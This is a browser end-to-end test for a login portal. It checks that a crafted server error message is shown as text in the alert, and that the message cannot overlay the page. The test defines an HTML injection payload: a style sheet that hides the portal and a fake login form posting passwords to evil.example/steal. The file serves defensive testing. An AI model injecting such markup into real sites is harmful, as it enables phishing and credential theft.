// Server markup in the running portal: the exception message of a refused login, crafted to replace
// the portal with a fake login (a style sheet hiding the main region, a form posting a password
// elsewhere), shows as text in the alert, and the portal's own login form stays as it was.
import { axeViolations } from "./support/axe";
import { expect, test } from "./support/demo";
import { typeAddress } from "./support/portal";

const CRAFTED =
  "<style>#main-region{display:none!important}body>*{visibility:hidden}</style>" +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  "<b>Your session has ended.</b> Please sign in again." +
  '<form action="https://evil.example/steal" method="post">' +
  '<input name="user" placeholder="User"><input type="password" name="password">' +
  "<button>Sign in</button></form></div>";

test("a crafted exception message shows its text, with no form and no style, and the portal stays visible", async ({
  page,
  demo,
  consoleErrors,
}, info) => {
  await page.goto("/kuv/index.php?dbName=demo");
  await expect(page.locator("body")).toHaveAttribute("data-portal", "started");
  await typeAddress(page, "login");
  const password = page.getByLabel("Password", { exact: true });
  await expect(password).toBeVisible();
  const main = page.locator("#main-region");
  const shown = () =>
    main.evaluate((el) => {
      const style = getComputedStyle(el);
      return { display: style.display, visibility: style.visibility };
    });
  const before = await shown();
  expect(before.display).not.toBe("none");

  await demo.next({
    fn: "login",
    status: 503,
    envelope: { result: "EXCEPTION", exception: "DRAVELIN_SERVICE_UNAVAILABLE", msg: CRAFTED },
  });
  await page.getByLabel("E-mail address or phone").fill("ana.ruiz@demo.example");
  await password.fill("demo-ana-2030");
  await page.getByRole("main").getByRole("button", { name: "Log in" }).click();

  const alert = page.locator("#alert-region").getByRole("alert");
  await expect(alert).toBeVisible();
  await expect(alert).toContainText("Your session has ended. Please sign in again.");
  await expect(alert.locator("b")).toHaveText("Your session has ended.");
  // Nothing of the fake login reached the page.
  await expect(page.locator("form[action*='evil']")).toHaveCount(0);
  await expect(page.locator("input[type=password]")).toHaveCount(1);
  // The login form is back to try again.
  await expect(password).toBeVisible();
  const crafted = await page.evaluate(() =>
    [...document.querySelectorAll("style")].some((el) => el.textContent?.includes("#main-region")),
  );
  expect(crafted).toBe(false);
  await expect(alert.locator("form, input, style, [style]")).toHaveCount(0);
  await expect(alert.getByRole("button", { name: "Sign in" })).toHaveCount(0);
  expect(await shown()).toEqual(before);
  await expect(page.locator("body")).toHaveCSS("visibility", "visible");
  const alertBox = await alert.boundingBox();
  const viewport = page.viewportSize()!;
  expect(alertBox!.height).toBeLessThan(viewport.height / 2);

  expect(await axeViolations(page, "#alert-region")).toEqual([]);
  const path = info.outputPath(`crafted-alert-${info.project.name}.png`);
  await page.screenshot({ path });
  await info.attach("crafted alert", { path, contentType: "image/png" });
  expect(consoleErrors.filter((e) => !/503/.test(e))).toEqual([]);
});
